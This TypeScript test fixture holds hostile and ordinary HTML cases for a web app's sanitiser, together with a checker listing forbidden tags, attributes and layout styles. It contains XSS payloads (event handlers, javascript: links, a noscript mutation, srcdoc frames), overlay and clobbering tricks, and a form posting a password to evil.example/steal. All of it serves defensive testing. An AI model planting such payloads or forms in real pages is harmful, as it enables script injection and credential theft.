// Hostile and ordinary HTML for the sanitiser, with what rendering them must show. Shared by the unit test (jsdom)
// and the browser test, which bundles this file and runs it in the app's own page.

export interface HtmlCase {
  /**
   * Becomes the test title in the unit test.
   */
  name: string
  /**
   * Raw input for the sanitiser; check sees only what its output renders to.
   */
  html: string
  /** a fault found in the rendered result, or none */
  check?: (box: HTMLElement) => string | undefined
}

/** Set by any payload that manages to run. */
export const RAN_FLAG = '__hostileRan'
/**
 * Holds no quotes, blanks or angle brackets, so the same text fits a script body, a quoted
 * attribute and the unquoted onerror of the noscript case.
 */
const run = `window.${RAN_FLAG}=1`

/**
 * The unit test takes only name and html from these and judges the result with unsafeIn; a case's
 * own check is not called there.
 */
export const HOSTILE: HtmlCase[] = [
  { name: 'script', html: `<p>hi<script>${run}</script></p>` },
  { name: 'handler on a picture', html: `<img src="x" onerror="${run}">` },
  { name: 'handler on svg', html: `<svg onload="${run}"><circle r="9"></circle></svg>` },
  { name: 'handler on details', html: `<details open ontoggle="${run}"><summary>s</summary></details>` },
  { name: 'script link', html: `<a href="javascript:${run}">x</a><a href=" JaVaScRiPt:${run}">y</a>` },
  { name: 'other schemes', html: '<a href="intent://scan/#Intent;scheme=x;end">a</a><a href="tel:110">b</a><a href="data:text/html,<b>x</b>">c</a><a href="vbscript:x">d</a>' },
  { name: 'frames and plugins', html: `<iframe srcdoc="<script>${run}</script>"></iframe><object data="x.swf"></object><embed src="x.swf">ok` },
  { name: 'mutation through noscript', html: `<noscript><p title="</noscript><img src=x onerror=${run}>">` },
  { name: 'style sheet after text', html: '<p>文本</p><style>*{background:red!important} .van-button{display:none!important}</style>' },
  { name: 'style sheet inside svg', html: '<svg><style>*{background:red}</style></svg>' },
  { name: 'linked style sheet', html: '<link rel="stylesheet" href="https://evil.example/x.css">t' },
  { name: 'page refresh and base', html: '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">t' },
  { name: 'fixed full-screen layer', html: '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">假页面</div>' },
  { name: 'absolute layer', html: '<div style="position: absolute; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 9999; color: red">盖住</div>' },
  { name: 'sticky and relative layers', html: '<p style="position:sticky;top:0;z-index:99">a</p><p style="position:relative;top:-500px">b</p>' },
  { name: 'moved by transform or margin', html: '<div style="transform:translateY(-600px)">a</div><div style="margin-top:-2000px;background-color:red">b</div>' },
  { name: 'hidden or see-through layer', html: '<div style="opacity:0;pointer-events:none;display:block">a</div>' },
  { name: 'picture backgrounds', html: '<div style="background:url(https://evil.example/t.png);background-image:url(x)">a</div>' },
  { name: 'app class names', html: '<div class="van-overlay" style="color:red">盖住</div><div class="van-toast">假提示</div>' },
  { name: 'open dialog and popover', html: '<dialog open>对话框</dialog><div popover>p</div>' },
  {
    name: 'form posting elsewhere',
    html: '<form action="https://evil.example/steal" method="post"><input name="pwd" type="password"><button formaction="https://evil.example/b">登录</button><select name="s"><option>1</option></select><textarea>t</textarea></form>',
  },
  { name: 'control outside a form', html: '<button form="f" formaction="https://evil.example">go</button><input form="f" name="x">' },
  {
    name: 'ids and names that clobber globals',
    html: '<img id="chartRef" src="a.png"><a id="__tavimo" href="https://a.example">a</a><img name="userInfo" src="b.png"><p id="cookie">c</p><map name="getElementById"><area href="https://a.example"></map>',
  },
  { name: 'link in a new window', html: '<a href="https://evil.example" target="_blank">新窗口</a>' },
  {
    name: 'boxes as big as the window or wider than the text',
    html:
      '<div style="width:100vw;height:100vh;min-height:100dvh;font-size:30vmax;background-color:red">大</div>' +
      '<div style="width:5000px;min-width:5000px;max-width:none">宽</div><p style="width:5000px;max-width:9000px">更宽</p><img src="https://img.example/a.png" width="5000" height="10"><table width="5000"><tr><td>表</td></tr></table>',
    // Widths may stay as long as a cap holds them: 5000px is fine with a max-width of 100%.
    check: (box) => {
      // Matches a width given in the style text, max-width included, as well as a bare width
      // attribute such as the picture's 5000.
      for (const el of Array.from(box.querySelectorAll<HTMLElement>('[style*="width"], [width]'))) {
        // Two caps are accepted: plain 100%, or the element's own cap wrapped by cleanStyle, so
        // max-width:9000px must read min(9000px, 100%).
        if (el.style.maxWidth !== '100%' && !/^min\(.+, 100%\)$/.test(el.style.maxWidth)) return `<${el.tagName.toLowerCase()}> not capped to its container: ${el.style.cssText}`
      }
      // in a browser: nothing reaches past the text's own box
      return box.scrollWidth > box.clientWidth + 1 ? `wider than its container: ${box.scrollWidth}` : undefined
    },
  },
]

/**
 * Answers undefined when the element is there, so calls can be chained with ?? and the first loss
 * is the one reported.
 */
const has = (box: HTMLElement, sel: string, what: string): string | undefined => (box.querySelector(sel) ? undefined : `lost ${what}`)

/**
 * Each of these must pass unsafeIn and its own check, which guards against the sanitiser becoming
 * too strict.
 */
export const ORDINARY: HtmlCase[] = [
  {
    name: 'a narrower width cap of its own',
    html: '<img src="https://img.example/a.png" style="max-width:120px">',
    // cleanStyle must wrap a narrower cap, not replace it with 100%, or a 120px picture would grow
    // to the container's width.
    check: (box) => {
      // A lost picture gives undefined here and so fails the comparison too.
      const cap = box.querySelector<HTMLElement>('img')?.style.maxWidth
      return cap === 'min(120px, 100%)' ? undefined : `own cap lost: ${cap}`
    },
  },
  {
    name: 'text styles',
    html: '<p><strong>粗体</strong> <em>斜体</em> <u>下划线</u> <s>删除</s> <sub>1</sub><sup>2</sup><br>第二行</p><h3>标题</h3><blockquote>引用</blockquote>',
    // Moves on only while the element before was found; s, sub, sup and blockquote are in the html
    // but not looked for.
    check: (box) => has(box, 'p strong', 'bold') ?? has(box, 'em', 'italics') ?? has(box, 'u', 'underline') ?? has(box, 'h3', 'heading') ?? has(box, 'br', 'line break'),
  },
  {
    name: 'colours and alignment',
    html: '<p style="color: red; text-align: center; font-size: 18px; background-color: yellow; line-height: 1.5">红字</p><font color="#0000ff">蓝</font>',
    check: (box) => {
      // Read through the parsed style, so the spacing and order of the cleaned text do not matter.
      const s = box.querySelector('p')?.style
      if (!s) return 'lost the paragraph'
      if (s.color !== 'red' || s.textAlign !== 'center' || s.fontSize !== '18px' || s.backgroundColor !== 'yellow') return `lost a text style: ${s.cssText}`
      // The colour of a font element is an attribute, so the style filter does not touch it and it
      // must come back literally.
      return box.querySelector('font')?.getAttribute('color') === '#0000ff' ? undefined : 'lost the font colour'
    },
  },
  {
    name: 'lists',
    html: '<ol><li>一</li><li>二</li></ol><ul style="list-style-type: square"><li>点</li></ul>',
    // Three items are two from the ordered list and one from the other.
    check: (box) => (box.querySelectorAll('li').length === 3 && box.querySelector('ul')?.style.listStyleType === 'square' ? undefined : 'lost list items or style'),
  },
  {
    name: 'table',
    html: '<table border="1" style="border-collapse: collapse; width: 100%"><thead><tr><th>名称</th></tr></thead><tbody><tr><td colspan="2" style="border: 1px solid #000; padding: 4px">1</td></tr></tbody></table>',
    check: (box) => {
      const td = box.querySelector('td')
      if (!td || td.getAttribute('colspan') !== '2') return 'lost the cell'
      // The padding shorthand is parsed into four sides, which the sanitiser filters one by one,
      // so 4px is read back from the top side.
      return td.style.paddingTop === '4px' && box.querySelector('table')?.style.borderCollapse === 'collapse' ? undefined : 'lost the table styles'
    },
  },
  {
    name: 'pictures',
    html: '<img src="https://img.example/a.png" width="100" alt="图" referrerpolicy="no-referrer"><img src="data:image/png;base64,iVBORw0KGgo=">',
    check: (box) => {
      // With one picture lost, b is undefined and the last test below reports it.
      const [a, b] = Array.from(box.querySelectorAll('img'))
      if (a?.getAttribute('src') !== 'https://img.example/a.png' || a.getAttribute('width') !== '100') return 'lost the picture'
      // CONFIG names this attribute in ADD_ATTR; picture403Filter relies on it when its output is
      // sanitised again.
      if (a.getAttribute('referrerpolicy') !== 'no-referrer') return 'lost the no-referrer policy'
      return b?.getAttribute('src')?.startsWith('data:image/png') ? undefined : 'lost the inline picture'
    },
  },
  {
    name: 'web links',
    html: '<a href="https://example.com/x?a=1&amp;b=2">链接</a><a href="http://example.com">h</a><a href="/velmo-web/x">r</a>',
    check: (box) => {
      // getAttribute gives the address as written, where the href property would resolve
      // /velmo-web/x against the page.
      const hrefs = Array.from(box.querySelectorAll('a')).map((a) => a.getAttribute('href'))
      // The joined text fixes number, order and value at once; &amp; in the source reads back as a
      // plain &.
      return hrefs.join(' ') === 'https://example.com/x?a=1&b=2 http://example.com /velmo-web/x' ? undefined : `lost a link: ${hrefs.join(' ')}`
    },
  },
]

/**
 * A selector list, passed whole to querySelector.
 */
const FORBIDDEN_TAGS = 'script,style,link,meta,base,form,input,button,select,textarea,iframe,object,embed,dialog,svg,math,noscript'
/**
 * Compared by exact name; handlers are caught apart, by their "on" prefix.
 */
const FORBIDDEN_ATTRS = ['id', 'name', 'class', 'target', 'action', 'formaction', 'form', 'popover', 'srcdoc']
/**
 * Any value counts, even a harmless one. background-image is listed while background-color is not,
 * since plain colours are kept.
 */
const LAYOUT_PROPS = ['position', 'z-index', 'transform', 'inset', 'top', 'left', 'opacity', 'pointer-events', 'display', 'background-image']

/** What no rendered server HTML may hold, whatever it was. */
export function unsafeIn(box: HTMLElement): string | undefined {
  const bad = box.querySelector(FORBIDDEN_TAGS)
  if (bad) return `kept <${bad.tagName.toLowerCase()}>`
  // Visits descendants only, so the attributes and style of the box itself are not judged.
  for (const el of Array.from(box.querySelectorAll('*'))) {
    for (const attr of Array.from(el.attributes)) {
      if (attr.name.startsWith('on') || FORBIDDEN_ATTRS.includes(attr.name)) return `kept ${attr.name} on <${el.tagName.toLowerCase()}>`
      if (['href', 'src', 'xlink:href'].includes(attr.name)) {
        // Trimmed first, because a browser ignores leading blanks: " JaVaScRiPt:" still is a
        // script link.
        const v = attr.value.trim()
        // Gives "javascript" for "JaVaScRiPt:x" and undefined for "/velmo-web/x", which has no
        // scheme and passes as relative.
        const scheme = /^([a-z][a-z0-9+.-]*):/i.exec(v)?.[1]?.toLowerCase()
        // data: passes only on an img and only with an image type; tagName is upper case for HTML
        // elements.
        const ok = !scheme || scheme === 'http' || scheme === 'https' || (scheme === 'data' && el.tagName === 'IMG' && /^data:image\//i.test(v))
        if (!ok) return `kept ${attr.name}="${v}"`
      }
    }
    const style = (el as HTMLElement).style
    // The first property found ends the check, so a result names one fault even when there are
    // several.
    for (const prop of LAYOUT_PROPS) if (style?.getPropertyValue(prop)) return `kept ${prop} on <${el.tagName.toLowerCase()}>`
    // Reads the top side from the parsed style, so a negative first value in the margin shorthand
    // is found as well.
    if (style?.marginTop.startsWith('-')) return 'kept a negative margin'
    // A least width wins over max-width in CSS, so any value would defeat the cap to the
    // container.
    if (style?.minWidth) return `kept min-width on <${el.tagName.toLowerCase()}>`
    // Matches 100vw, 30vmax and 100dvh but not 5000px. It repeats VIEWPORT_UNIT of the sanitiser,
    // so a unit added there belongs here too.
    if (/\d(?:[sld]?v(?:w|h|i|b|min|max))\b/i.test(style?.cssText ?? '')) return `kept a size taken from the window on <${el.tagName.toLowerCase()}>`
  }
  // undefined means no fault, which is what the tests expect.
  return undefined
}
